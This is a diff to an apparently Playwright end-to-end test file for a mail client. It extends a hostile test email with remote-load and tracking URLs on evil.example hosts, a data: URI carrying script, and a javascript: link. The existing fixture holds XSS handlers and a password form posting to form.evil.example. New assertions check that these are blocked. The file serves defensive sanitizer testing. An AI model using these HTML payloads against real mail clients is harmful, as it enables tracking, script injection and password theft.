@@ -51,17 +51,24 @@ async function mails(): Promise<{ inbox: string[]; partners: string[] }> {
     subject: '보안 점검 안내', from: '보안팀 <security@evil.example>', to: 'kim@example.kr', date: date(7),
     html: `<html><head><meta http-equiv="refresh" content="0;url=http://refresh.evil.example/">
 <link rel="stylesheet" href="http://link.evil.example/s.css"><link rel="preconnect" href="http://preconnect.evil.example/">
-<style>@import url(http://import.evil.example/x.css); body { background: url(http://css.evil.example/bg.png); } .x { background: \\75 rl(http://escape.evil.example/e.png); }</style></head>
-<body onload="parent.document.body.dataset.pwned='body'">
+<link rel="prefetch" href="http://prefetch.evil.example/p"><base href="http://base.evil.example/">
+<style>@import url(http://import.evil.example/x.css); body { background: url(http://css.evil.example/bg.png); } .x { background: \\75 rl(http://escape.evil.example/e.png); }
+@font-face { font-family: evil; src: url(http://font.evil.example/f.woff2); } p { font-family: evil, sans-serif; }</style></head>
+<body onload="parent.document.body.dataset.pwned='body'" background="http://bodybg.evil.example/b.png">
 <p>보안 점검 결과를 알려 드립니다. 이 문장은 보여야 합니다.</p>
 <script>parent.document.body.dataset.pwned='script'</script>
 <img src="http://img.evil.example/track.png" onerror="parent.document.body.dataset.pwned='onerror'" alt="추적">
 <img srcset="http://srcset.evil.example/a.png 1x" alt="">
+<img src="relative.png" alt="">
+<table background="http://table.evil.example/t.png"><tr><td>표 안의 글</td></tr></table>
+<object data="http://object.evil.example/o.swf"></object><embed src="http://embed.evil.example/e.swf">
+<audio src="http://audio.evil.example/a.mp3" autoplay></audio><input type="image" src="http://input.evil.example/i.png">
 <form action="http://form.evil.example/submit" method="post"><input name="pw" value="1"><button id="hostile-submit">확인</button></form>
 <p><a id="hostile-js" href="javascript:parent.document.body.dataset.pwned='js'">자세히 보기</a>
 <a id="hostile-web" href="https://www.partner.example/notice">공지 보기</a>
 <a id="hostile-www" href="www.partner.example/faq">자주 묻는 질문</a>
-<a id="hostile-file" href="file:///etc/passwd">파일 보기</a></p>
+<a id="hostile-file" href="file:///etc/passwd">파일 보기</a>
+<a id="hostile-data" href="data:text/html,<script>alert(1)</script>">데이터 주소</a></p>
 <div class="x" style="background-image:url('http://style.evil.example/pixel.gif')">배경 그림이 있던 칸</div>
 <svg width="20" height="20" onload="parent.document.body.dataset.pwned='svg'"><script>parent.document.body.dataset.pwned='svgscript'</script><image href="http://svg.evil.example/i.png" width="20" height="20"/></svg>
 <iframe src="http://frame.evil.example/"></iframe>
@@ -361,13 +368,15 @@ describeMail('mail in the window', () => {
       expect(await frame.locator('body').innerText()).toContain('배경 그림이 있던 칸');
       expect(await frame.locator('mark').allTextContents()).toEqual(['보안', '점검']);
       // The outside pictures leave no broken-picture mark.
-      expect(await frame.locator('img').evaluateAll((imgs) => imgs.map((i) => getComputedStyle(i).display))).toEqual(['none', 'none']);
+      expect(await frame.locator('img').evaluateAll((imgs) => imgs.map((i) => getComputedStyle(i).display))).toEqual(['none', 'none', 'none']);
       await frame.locator('#hostile-submit').click();
       await frame.locator('#hostile-js').click();
       await hinted(page, "열 수 없는 주소입니다: javascript:parent.document.body.dataset.pwned='js'");
       expect(await page.locator('#hint').getAttribute('class')).toContain('warning');
       await frame.locator('#hostile-file').click();
       await hinted(page, '열 수 없는 주소입니다: file:///etc/passwd');
+      await frame.locator('#hostile-data').click();
+      await hinted(page, '열 수 없는 주소입니다: data:text/html,<script>alert(1)</script>');
       await frame.locator('#hostile-web').click();
       await frame.locator('#hostile-www').click({ modifiers: ['Control'] });
       await until(() => opened().includes('https://www.partner.example/faq'), 10_000, 'the www. address opened with https');
